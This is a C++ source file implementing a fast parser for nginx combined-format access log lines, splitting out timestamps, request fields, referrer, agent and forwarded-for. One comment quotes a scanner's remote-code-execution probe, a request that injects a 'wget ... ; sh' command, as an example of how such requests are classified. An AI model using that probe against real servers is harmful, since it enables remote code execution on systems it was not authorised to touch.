#include "parse/line_parser.hpp"

#include <bit>
#include <cstdint>
#include <cstring>
#include <limits>
#include <string_view>

#include "common/byte_text.hpp"

#if defined(__SSE2__)
#include <emmintrin.h>
#endif

// The functions every combined line runs through are marked hot: the compiler keeps
// them side by side, so that code added elsewhere in the program does not move them
// into a layout that costs the default path a few percent (measured: 4-6 % on one
// thread, with the same instructions run).

// The shape it reads, nginx's combined format:
//
//   203.0.113.5 - - [10/Oct/2024:13:55:36 +0000] "GET /index.html HTTP/1.1" 200 612 "-" "curl/8.0"
//   address     ident user [time zone]          "method target protocol"  status bytes "referrer" "agent"
//
// Fields are split at ' ' and the blanks or tabs after it. nginx writes the ident as a
// literal '-' and the user name unescaped, so with that ident the time starts at the
// last '[' before the first '"' (a name may hold blanks and brackets); with any other
// ident the user is one token, so a log with a field before the address stops at its
// first line instead of loading the wrong address.
//
// The request is split as nginx splits it: words at ' ' only, the method the first
// word (1-10 letters, right at the opening quote). It is typical when it has exactly two
// words or its last word is a protocol, "HTTP/" digits ["." digits]: then the target is
// everything between the method and the protocol (or the second word), blanks inside
// kept, the blanks and tabs after the method and the blanks before the protocol not. A
// method alone ("GET", "HELP": scanners send these, nginx answers 400) is no request
// line and is kept whole as ATYPICAL. So the remote-code probe
// "GET /index.php?s=/x&vars[1][]= 'wget http://a ; sh' HTTP/1.1" is a GET of everything
// up to the protocol. Any other request (TLS handshake bytes, "-", "", "GET /x FOO/1.0",
// "GET /a b", words after the protocol) is kept whole, up to its closing quote, as the
// target of method ATYPICAL: nothing of it is dropped. Targets are cut at URL_PATH_MAX;
// whether a request is typical is decided on all of it.
//
// After the agent, the first quoted field is the forwarded-for address of nginx's "main"
// format ("... \"$http_user_agent\" \"$http_x_forwarded_for\""). nginx writes a '"' inside
// a field as \x22, so the next '"' can only open such a field.
//
// The zone is "+HHMM" or "-HHMM" with exactly four digits, HH <= 23 and MM <= 59; any
// other zone reads as 0. Missing numbers read as 0; a number too large for its field
// reads as the field's maximum, whatever leading zeros it has. Only a missing '[' or
// opening quote is a format error.
//
// The cursor is a pointer that never passes `end`; every helper takes the cursor and
// the end and returns the position after what it consumed.

namespace {

using Cursor = const char*;

[[gnu::always_inline]] inline Cursor skip_blanks(Cursor p, Cursor end)
{
    while (p < end && is_blank(*p))
        ++p;
    return p;
}

// The first a or b in [p, end), or end. Sixteen bytes a step where the CPU offers it:
// the loads stay inside the line, the tail goes byte by byte.
[[gnu::always_inline]] inline Cursor find_either(Cursor p, Cursor end, char a, char b)
{
#if defined(__SSE2__)
    const __m128i va = _mm_set1_epi8(a);
    const __m128i vb = _mm_set1_epi8(b);
    for (; end - p >= 16; p += 16) {
        __m128i chunk = _mm_loadu_si128(reinterpret_cast<const __m128i*>(p));
        int hits = _mm_movemask_epi8(_mm_or_si128(_mm_cmpeq_epi8(chunk, va), _mm_cmpeq_epi8(chunk, vb)));
        if (hits != 0)
            return p + __builtin_ctz(static_cast<unsigned>(hits));
    }
#endif
    while (p < end && *p != a && *p != b)
        ++p;
    return p;
}

[[gnu::always_inline]] inline Cursor find_byte(Cursor p, Cursor end, char c)
{
    return find_either(p, end, c, c);
}

[[gnu::always_inline]] inline Cursor limit(Cursor p, Cursor end, size_t most)
{
    return static_cast<size_t>(end - p) > most ? p + most : end;
}

// Past the token at p (up to a ' ') and the blanks after it.
[[gnu::always_inline]] inline Cursor skip_token(Cursor p, Cursor end)
{
    while (p < end && *p != ' ')
        ++p;
    return skip_blanks(p, end);
}

[[gnu::always_inline]] inline Cursor skip_char(Cursor p, Cursor end, char c)
{
    return p < end && *p == c ? p + 1 : p;
}

[[gnu::always_inline]] inline uint64_t digit_value(char c)
{
    return static_cast<uint64_t>(static_cast<unsigned char>(c) - static_cast<unsigned char>('0'));
}

// Reads a run of digits into value, saturating at the type's maximum.
template <typename Int>
[[gnu::always_inline]] inline Cursor read_number(Cursor p, Cursor end, Int& value)
{
    // Past the leading zeros, nineteen digits always fit in 64 bits and twenty never
    // fit in the field, so only the value decides, not the digit count.
    constexpr uint64_t max = static_cast<uint64_t>(std::numeric_limits<Int>::max());
    while (p < end && *p == '0')
        ++p;
    uint64_t v = 0;
    for (Cursor stop = limit(p, end, 19); p < stop && is_digit(*p); ++p)
        v = v * 10 + digit_value(*p);
    bool longer = false;
    for (; p < end && is_digit(*p); ++p)
        longer = true;
    value = static_cast<Int>(longer || v > max ? max : v);
    return p;
}

std::string_view view(Cursor from, Cursor to)
{
    return {from, static_cast<size_t>(to - from)};
}

bool is_method_word(std::string_view word)
{
    if (word.empty() || word.size() > METHOD_MAX)
        return false;
    for (char c : word)
        if (!is_letter(c))
            return false;
    return true;
}

// "+HHMM" or "-HHMM" after optional blanks, in minutes; 0 if it is not that.
int32_t read_zone_offset(Cursor p, Cursor end)
{
    p = skip_blanks(p, end);
    if (end - p < 5 || (p[0] != '+' && p[0] != '-'))
        return 0;
    int32_t digits[4];
    for (int i = 0; i < 4; i++) {
        char c = p[1 + i];
        if (c < '0' || c > '9')
            return 0;
        digits[i] = c - '0';
    }
    if (end - p > 5 && p[5] >= '0' && p[5] <= '9')
        return 0;
    int32_t hours = digits[0] * 10 + digits[1];
    int32_t minutes = digits[2] * 10 + digits[3];
    if (hours > 23 || minutes > 59)
        return 0;
    int32_t offset = hours * 60 + minutes;
    return p[0] == '-' ? -offset : offset;
}

// Whether the token at p is exactly "-", the ident nginx writes.
[[gnu::always_inline]] inline bool is_dash_token(Cursor p, Cursor end)
{
    return p < end && *p == '-' && (p + 1 == end || p[1] == ' ');
}

// p is at the user field after a "-" ident. nginx logs $remote_user unescaped, so a user
// name may hold blanks and brackets; the request's opening quote cannot be part of it,
// so the time starts at the last '[' before the first '"'. Without such a '[' the user
// field is taken as one token.
Cursor find_time_field(Cursor p, Cursor end)
{
    Cursor bracket = nullptr;
    for (Cursor q = p;; ++q) {
        q = find_either(q, end, '[', '"');
        if (q == end)
            break;
        if (*q == '"') {
            if (bracket != nullptr)
                return bracket;
            break;
        }
        bracket = q;
    }
    return skip_token(p, end);
}

// After the seconds: the zone up to ']', then the blanks after it.
[[gnu::hot]] Cursor read_time_end(Cursor p, Cursor end, LogTime& time)
{
    Cursor close = p;
    while (close < end && *close != ']')
        ++close;
    time.utc_offset_minutes = read_zone_offset(p, close);
    return skip_blanks(skip_char(close, end, ']'), end);
}

int32_t two_digits(Cursor p)
{
    return static_cast<int32_t>(digit_value(p[0]) * 10 + digit_value(p[1]));
}

// "10/Oct/2024:13:55:36" followed by a non-digit, as nginx always writes it: read by
// position. Anything else goes the general way, which gives the same fields here.
bool read_usual_time(Cursor p, Cursor end, LogTime& time)
{
    if (end - p < 21)
        return false;
    // One test without branches: a loop over the shape mispredicted on every line.
    auto d = [](char c) -> int { return is_digit(c); };
    auto is = [](char c, char want) -> int { return c == want; };
    int usual = d(p[0]) & d(p[1]) & is(p[2], '/') & !is(p[3], '/') & !is(p[4], '/') & !is(p[5], '/') & is(p[6], '/') &
                d(p[7]) & d(p[8]) & d(p[9]) & d(p[10]) & is(p[11], ':') & d(p[12]) & d(p[13]) & is(p[14], ':') &
                d(p[15]) & d(p[16]) & is(p[17], ':') & d(p[18]) & d(p[19]) & !d(p[20]);
    if (!usual)
        return false;
    time.day = two_digits(p);
    time.month = month_name_to_number(view(p + 3, p + 6));
    time.year = two_digits(p + 7) * 100 + two_digits(p + 9);
    time.hour = two_digits(p + 12);
    time.minute = two_digits(p + 15);
    time.second = two_digits(p + 18);
    return true;
}

// p is just after '['; returns the position after ']' and the blanks after it.
Cursor read_time(Cursor p, Cursor end, LogTime& time)
{
    if (read_usual_time(p, end, time))
        return read_time_end(p + 20, end, time);
    p = skip_char(read_number(p, end, time.day), end, '/');
    Cursor month = p;
    while (p < end && p - month < 3 && *p != '/')
        ++p;
    time.month = month_name_to_number(view(month, p));
    p = skip_char(p, end, '/');
    p = skip_char(read_number(p, end, time.year), end, ':');
    p = skip_char(read_number(p, end, time.hour), end, ':');
    p = skip_char(read_number(p, end, time.minute), end, ':');
    p = read_number(p, end, time.second);
    return read_time_end(p, end, time);
}

// Past the ' ' that separate the words of a request (a tab is part of a word there).
[[gnu::always_inline]] inline Cursor skip_word_gap(Cursor p, Cursor end)
{
    while (p < end && *p == ' ')
        ++p;
    return p;
}

// Back over the ' ' that end [from, p).
[[gnu::always_inline]] inline Cursor back_over_word_gap(Cursor from, Cursor p)
{
    while (p > from && p[-1] == ' ')
        --p;
    return p;
}

// The eight bytes of a protocol as memcpy loads them from a line.
consteval uint64_t protocol_word(const char (&text)[9])
{
    uint64_t word = 0;
    for (int i = 0; i < 8; i++) {
        int shift = std::endian::native == std::endian::little ? 8 * i : 8 * (7 - i);
        word |= uint64_t{static_cast<unsigned char>(text[i])} << shift;
    }
    return word;
}

[[gnu::always_inline]] inline Cursor skip_digits(Cursor p, Cursor end)
{
    while (p < end && is_digit(*p))
        ++p;
    return p;
}

// Whether [p, end) is "HTTP/" digits ["." digits].
bool is_http_protocol(Cursor p, Cursor end)
{
    // Nearly every request ends in one of these; one load settles it.
    if (end - p == 8) {
        uint64_t word;
        memcpy(&word, p, 8);
        if (word == protocol_word("HTTP/1.1") || word == protocol_word("HTTP/1.0") || word == protocol_word("HTTP/2.0"))
            return true;
    }
    if (end - p < 6 || memcmp(p, "HTTP/", 5) != 0)
        return false;
    Cursor major = p + 5;
    p = skip_digits(major, end);
    if (p == major)
        return false;
    if (p < end && *p == '.') {
        Cursor minor = p + 1;
        p = skip_digits(minor, end);
        if (p == minor)
            return false;
    }
    return p == end;
}

// [from, to) cut at URL_PATH_MAX, empty when the blanks passed over have crossed `to`.
[[gnu::always_inline]] inline std::string_view target_view(Cursor from, Cursor to)
{
    return from < to ? view(from, limit(from, to, URL_PATH_MAX)) : std::string_view{from, 0};
}

// The words after the method of [word, close): word is at the ' ' after the method.
// Fills target and protocol and returns true when the request is typical.
[[gnu::hot]] bool split_after_method(Cursor word, Cursor close, ParsedLine& out)
{
    Cursor target = skip_blanks(word, close);
    Cursor last_end = back_over_word_gap(word, close);
    Cursor last = last_end;
    while (last > word && last[-1] != ' ')
        --last;
    out.protocol = {};
    if (last < last_end && is_http_protocol(last, last_end)) {
        out.protocol = view(last, limit(last, last_end, PROTOCOL_MAX));
        out.url_path = target_view(target, back_over_word_gap(word, last));
        return true;
    }
    // Exactly one word after the method: the target. A method with no target is no
    // request line (nginx answers it with 400), so it is kept whole as ATYPICAL.
    if (last_end == word || skip_word_gap(word, close) < last)
        return false;
    out.url_path = target_view(target, last_end);
    return true;
}

// The request [p, close) into method, target and protocol.
[[gnu::always_inline]] inline void split_request_text(Cursor p, Cursor close, ParsedLine& out)
{
    Cursor word = p;
    Cursor word_limit = limit(p, close, METHOD_MAX + 1);
    while (word < word_limit && *word != ' ')
        ++word;
    bool typical = word < close && *word == ' ' && is_method_word(view(p, word));
    if (typical)
        typical = split_after_method(word, close, out);
    if (typical) {
        out.method = view(p, word);
    } else {
        out.method = "ATYPICAL";
        out.url_path = view(p, limit(p, close, URL_PATH_MAX));
        out.protocol = {};
    }
}

// p is just after the request's opening quote; returns the position after its closing
// quote (or the end of the line) and the blanks after it.
Cursor read_request(Cursor p, Cursor end, ParsedLine& out)
{
    Cursor close = find_byte(p, end, '"');
    split_request_text(p, close, out);
    return skip_blanks(skip_char(close, end, '"'), end);
}

// After the agent's closing quote at p (or the end): the first quoted field.
std::string_view read_forwarded_for(Cursor p, Cursor end)
{
    if (p == end)
        return {};
    Cursor open = find_byte(p + 1, end, '"');
    if (open == end)
        return {};
    Cursor from = open + 1;
    return view(from, find_byte(from, limit(from, end, FORWARDED_FOR_MAX), '"'));
}

// The user field [from, time): without the blanks and tabs before the time's '['.
std::string_view user_view(Cursor from, Cursor time)
{
    while (time > from && is_blank(time[-1]))
        --time;
    return view(from, limit(from, time, REMOTE_USER_MAX));
}

}  // namespace

[[gnu::hot]] ParseOutcome parse_line_fields(std::string_view line, ParsedLine& out)
{
    Cursor p = line.data();
    Cursor end = p + line.size();
    p = skip_blanks(p, end);
    Cursor address = p;
    out.ip_address = view(address, find_byte(p, limit(p, end, IP_ADDRESS_MAX), ' '));
    Cursor ident = skip_token(address, end);
    Cursor user = skip_token(ident, end);
    p = is_dash_token(ident, end) ? find_time_field(user, end) : skip_token(user, end);
    if (p == end || *p != '[')
        return PARSE_TIMESTAMP_ERROR;
    out.remote_user = user_view(user, p);
    p = read_time(p + 1, end, out.time);

    if (p == end || *p != '"')
        return PARSE_METHOD_ERROR;
    p = read_request(p + 1, end, out);

    p = skip_blanks(read_number(p, end, out.status_code), end);
    p = skip_blanks(read_number(p, end, out.bytes_sent), end);

    if (p == end || *p != '"')
        return PARSE_REFERRER_ERROR;
    Cursor referrer = p + 1;
    p = find_byte(referrer, end, '"');
    out.referrer = view(referrer, limit(referrer, p, REFERRER_MAX));
    p = skip_blanks(skip_char(p, end, '"'), end);

    if (p == end || *p != '"')
        return PARSE_USER_AGENT_ERROR;
    Cursor agent = p + 1;
    p = find_byte(agent, end, '"');
    out.user_agent = view(agent, limit(agent, p, USER_AGENT_MAX));
    out.forwarded_for = read_forwarded_for(p, end);
    return PARSE_OK;
}

void split_request(std::string_view request, ParsedLine& out)
{
    split_request_text(request.data(), request.data() + request.size(), out);
}

void read_time_local(std::string_view text, LogTime& time)
{
    (void)read_time(text.data(), text.data() + text.size(), time);
}

[[gnu::hot]] int32_t month_name_to_number(std::string_view name)
{
    static constexpr std::string_view months[] = {"Jan", "Feb", "Mar", "Apr", "May", "Jun",
                                                  "Jul", "Aug", "Sep", "Oct", "Nov", "Dec"};
    std::string_view head = name.substr(0, 3);
    for (int32_t i = 0; i < 12; i++)
        if (head == months[i])
            return i + 1;
    return 1;
}
